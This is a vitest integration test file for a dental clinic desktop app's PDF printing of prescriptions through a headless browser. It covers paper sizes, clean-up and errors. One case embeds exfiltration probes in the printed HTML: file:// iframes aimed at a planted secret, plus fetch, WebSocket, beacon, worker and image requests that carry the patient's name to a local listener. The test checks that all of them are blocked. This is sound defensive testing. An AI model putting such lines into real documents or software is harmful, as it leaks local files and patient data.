// Printing through the bridge with the real host: exact paper sizes, images that fail,
// refusals, the clean-up of the output folder and the hand-off of the PDF.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { execFileSync } from 'node:child_process';
import { existsSync, mkdirSync, readdirSync, utimesSync, writeFileSync } from 'node:fs';
import net from 'node:net';
import { join } from 'node:path';
import { borrar, carpetaTemporal, DIST, NAVEGADOR, programa, registroEntregas } from './ayuda.js';
import type { HostCdp, Programa } from '../../src/desktop/main.js';
import type { VentanaCdp } from '../../src/desktop/host/cdp.js';

/**
 * Calls the page's own escritorio.imprimir in a headless browser and inspects the resulting PDFs
 * with the pdfinfo, pdftotext and pdfimages command-line tools, which must be installed. One
 * program, one page and one delivery log serve all the cases, so a case finds its PDF as the last
 * entry of the log or by counting the entries before it. Everything is written under a temp folder
 * that TMPDIR points to. The order matters at the end: the last case quits the program.
 */
const datos = carpetaTemporal('imprimir');
const temporal = join(datos, 'tmp');
/**
 * Must match the folder the print handler builds from the temp folder and the user id, because the
 * cases plant files here and list it.
 */
const salida = join(temporal, `consultorio-recetas-${process.getuid!()}`);
const registro = join(datos, 'entregas.jsonl');
let host: HostCdp;
let prog: Programa;
let pagina: VentanaCdp;
/**
 * What the PDF viewer answers: empty means it opened, any other text is the reason it could not.
 */
let fallaVisor = '';

beforeAll(async () => {
  mkdirSync(temporal, { recursive: true });
  // Set before the program is loaded and started, so that the temp paths it works out fall inside
  // this test's folder. The browser processes it starts inherit the variable too.
  process.env['TMPDIR'] = temporal;
  const m = await programa();
  host = new m.HostCdp({ carpetaPrograma: DIST, carpetaDatos: datos, version: m.VERSION, navegador: NAVEGADOR, sinPantalla: true });
  const anotador = m.sistemaRegistro(registro);
  const sistema = {
    abrirDireccion: anotador.abrirDireccion,
    // The path is logged before the failure text is returned, so ultimoPdf also finds a PDF whose
    // viewer failed.
    abrirArchivo: async (ruta: string) => (await anotador.abrirArchivo(ruta)) || fallaVisor,
  };
  prog = await m.principal({ host, sistema, carpetaPrograma: DIST, puerto: 0 });
  pagina = host.ventanasAbiertas()[0]!;
});

afterAll(async () => {
  // The last case has already quit the program when this runs, so salir has to accept a second
  // call.
  await prog?.salir(0);
  borrar(datos);
});

/**
 * The inner function runs inside the page, where this file's variables do not exist. The HTML
 * therefore travels as an argument instead of being captured.
 */
const imprimir = (html: string) =>
  pagina.evaluar((h: string) => (window as unknown as { escritorio: { imprimir(x: string): Promise<unknown> } }).escritorio.imprimir(h), html);

function infoPdf(ruta: string): { paginas: number; tamano: string } {
  const t = execFileSync('pdfinfo', [ruta], { encoding: 'utf8' });
  // Output that does not match gives NaN pages or an empty size, which makes the comparisons fail
  // instead of passing by accident.
  return { paginas: Number(/Pages:\s+(\d+)/.exec(t)?.[1]), tamano: /Page size:\s+([\d.]+ x [\d.]+) pts/.exec(t)?.[1] ?? '' };
}

function receta(estilo: string, extra = ''): string {
  return `<!doctype html><html><head><meta charset="utf-8"><style>${estilo}body{font:12pt sans-serif;margin:0}.h{background:#0f8f84;color:#fff;padding:8mm}</style></head>
<body><div class="h">Consultorio Dental Sonrisa · Dra. Ana Pérez · Céd. 1234567</div>${extra}
<p>Paciente: JUAN LÓPEZ</p><p>Amoxicilina 500 mg, una cápsula cada 8 horas por 7 días.</p></body></html>`;
}

/**
 * Reads the log again on each call and takes the last file entry. With none it returns an empty
 * string.
 */
const ultimoPdf = () => {
  const e = registroEntregas(registro).filter((x) => x.tipo === 'archivo');
  return e[e.length - 1]?.destino ?? '';
};

describe('imprimir con el navegador real', () => {
  // The expected sizes are in points, 72 to the inch: 216 mm / 25.4 * 72 = 612.283 and 140 mm
  // gives 396.85, while letter is 8.5 x 11 inches, so 612 x 792.
  it.each([
    ['media carta', '@page{size:216mm 140mm;margin:0}', '612.283 x 396.85'],
    ['carta vertical', '@page{size:letter portrait;margin:0}', '612 x 792'],
  ])('%s: un PDF de una página del tamaño exacto, entregado al visor', async (_n, estilo, tamano) => {
    expect(await imprimir(receta(estilo))).toEqual({ ok: true });
    const pdf = ultimoPdf();
    expect(pdf.startsWith(join(salida, 'Receta-'))).toBe(true);
    const info = infoPdf(pdf);
    expect(info.paginas).toBe(1);
    // pdfinfo rounds to 3 decimals, sometimes 2.
    const [a, b] = info.tamano.split(' x ').map(Number);
    const [ea, eb] = tamano.split(' x ').map(Number);
    // Half a point is about 0.18 mm, enough for rounding but far too little to confuse the two
    // heights.
    expect(Math.abs(a! - ea!)).toBeLessThan(0.5);
    expect(Math.abs(b! - eb!)).toBeLessThan(0.5);
    // Only PDFs: the document itself never goes to disk.
    expect(readdirSync(salida).filter((f) => !f.endsWith('.pdf'))).toEqual([]);
  });

  it('un logo que no carga no detiene la impresión', async () => {
    // Neither image can load: one address has no image server behind it and the other path does
    // not exist. The print must still finish, on one page.
    const html = receta('@page{size:216mm 140mm;margin:0}', '<img alt="" src="http://127.0.0.1:9/logo.png" width="80"><img alt="" src="/no-existe.png">');
    expect(await imprimir(html)).toEqual({ ok: true });
    expect(infoPdf(ultimoPdf()).paginas).toBe(1);
  });

  it('rechaza un documento de 8 000 001 caracteres', async () => {
    // The tags take 7 characters (3 + 4), so the result is exactly n long: one character over the
    // limit of 8 000 000.
    const relleno = (n: number) => '<p>' + 'x'.repeat(n - 7) + '</p>';
    expect(await imprimir(relleno(8_000_001))).toEqual({ error: 'contenido inválido' });
  });

  it('borra en la siguiente impresión los archivos con más de 24 horas y deja los recientes', async () => {
    mkdirSync(salida, { recursive: true });
    const viejo = join(salida, 'Receta-2020-01-01T00-00-00.pdf');
    const reciente = join(salida, 'Receta-reciente.pdf');
    writeFileSync(viejo, '%PDF-1.4');
    writeFileSync(reciente, '%PDF-1.4');
    const hace = (h: number) => new Date(Date.now() - h * 3600_000);
    // The age is read from the modification time, so both files are backdated, one hour to each
    // side of the 24-hour limit. The 2020 date in the name plays no part in the check on the
    // recent file.
    utimesSync(viejo, hace(25), hace(25));
    utimesSync(reciente, hace(23), hace(23));
    expect(await imprimir(receta('@page{size:letter portrait;margin:0}'))).toEqual({ ok: true });
    expect(existsSync(viejo)).toBe(false);
    expect(existsSync(reciente)).toBe(true);
  });

  it('dos impresiones en el mismo segundo dan dos PDF distintos', async () => {
    // Earlier cases have already written to the log, so only the entries after this count belong
    // here.
    const antes = registroEntregas(registro).length;
    // The two documents ask for different paper so that each PDF can be told apart by its size.
    const r = await Promise.all([
      imprimir(receta('@page{size:216mm 140mm;margin:0}', '<p>uno</p>')),
      imprimir(receta('@page{size:letter portrait;margin:0}', '<p>dos</p>')),
    ]);
    expect(r).toEqual([{ ok: true }, { ok: true }]);
    const nuevos = registroEntregas(registro).slice(antes).map((e) => e.destino);
    expect(new Set(nuevos).size).toBe(2);
    // Sorting makes the check independent of which print ends first. One PDF of each size proves
    // that neither overwrote the other.
    expect(nuevos.map((p) => infoPdf(p).tamano.startsWith('612 x 792')).sort()).toEqual([false, true]);
  });

  it('sin visor de PDF responde «No se pudo abrir el PDF: » con la razón del sistema; el PDF queda escrito', async () => {
    fallaVisor = 'no hay ninguna aplicación para abrir PDF';
    try {
      expect(await imprimir(receta('@page{size:216mm 140mm;margin:0}'))).toEqual({ error: 'No se pudo abrir el PDF: no hay ninguna aplicación para abrir PDF' });
    } finally {
      // The variable is shared with the later cases, so it is cleared even when the expectation
      // fails.
      fallaVisor = '';
    }
    expect(infoPdf(ultimoPdf()).paginas).toBe(1);
  });

  // A document names what it likes: a local file, a listener that would learn the
  // patient's name. Only the document and its data: images may load.
  it('no lee archivos ni deja salir nada: solo el documento y sus imágenes data:', async () => {
    const secreto = join(datos, 'secreto.txt');
    writeFileSync(secreto, 'SECRETO-DEL-EQUIPO');
    const llegadas: string[] = [];
    // A bare TCP server, so any connection that sends data is noted by its first line, be it HTTP
    // or a WebSocket handshake. It answers nothing and drops each socket after 50 ms, so a request
    // that did get through would not hang.
    const oyente = net.createServer((s) => {
      s.once('data', (d) => llegadas.push(d.toString('latin1').split('\r\n')[0] ?? ''));
      s.on('error', () => {});
      setTimeout(() => s.destroy(), 50);
    });
    await new Promise<void>((r) => oyente.listen(0, '127.0.0.1', () => r()));
    const p = (oyente.address() as net.AddressInfo).port;
    const fuera = `http://127.0.0.1:${p}`;
    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8DwHwAFBQIAX8jx0gAAAABJRU5ErkJggg==';
    // Each element or script line tries another way out: frames, objects, images, style sheets,
    // prefetch, fetch, WebSocket, beacon, a worker and markup written late. The path of each
    // request names the one that got through.
    const extra = `<iframe src="file://${secreto}" width="400" height="80"></iframe><object data="file://${secreto}"></object>
<iframe src="${fuera}/marco?JUAN"></iframe><img src="${fuera}/img?JUAN" alt=""><link rel="stylesheet" href="${fuera}/css?JUAN">
<link rel="prefetch" href="${fuera}/prefetch"><a ping="${fuera}/ping" href="#">a</a><img src="${png}" width="60" height="60" alt="">
<script>
fetch('${fuera}/fetch?JUAN').catch(() => {});
try { new WebSocket('ws://127.0.0.1:${p}/ws?JUAN'); } catch (e) {}
try { navigator.sendBeacon('${fuera}/beacon', 'JUAN'); } catch (e) {}
try { new Worker('data:text/javascript,fetch("${fuera}/worker")'); } catch (e) {}
document.write('<img src="${fuera}/escrito?JUAN" alt="">');
</script>`;
    try {
      expect(await imprimir(receta('@page{size:letter portrait;margin:0}', extra))).toEqual({ ok: true });
      // Requests can start after the print has answered, so the listener gets some more time
      // before its list is checked.
      await new Promise((r) => setTimeout(r, 800));
      expect(llegadas).toEqual([]);
      const pdf = ultimoPdf();
      // The print itself succeeds, so the file's text must be missing from the page while the
      // patient's name is still there.
      expect(execFileSync('pdftotext', [pdf, '-'], { encoding: 'utf8' })).not.toContain('SECRETO');
      expect(execFileSync('pdftotext', [pdf, '-'], { encoding: 'utf8' })).toContain('JUAN LÓPEZ');
      // The data: image is in the PDF.
      const imagenes = execFileSync('pdfimages', ['-list', pdf], { encoding: 'utf8' }).trim().split('\n').slice(2);
      // pdfimages starts its list with two heading lines, dropped above, so what remains is one
      // line per image.
      expect(imagenes.length).toBeGreaterThanOrEqual(1);
    } finally {
      oyente.close();
    }
  });

  // Last: it ends the program the other cases share.
  it('al salir no queda el perfil del navegador de impresión', async () => {
    // The profile has to be there first, otherwise finding none after quitting would prove
    // nothing.
    expect(readdirSync(temporal).some((n) => n.startsWith('tenzora-impresion-'))).toBe(true);
    await prog.salir(0);
    expect(readdirSync(temporal).filter((n) => n.startsWith('tenzora-impresion-'))).toEqual([]);
  });
});
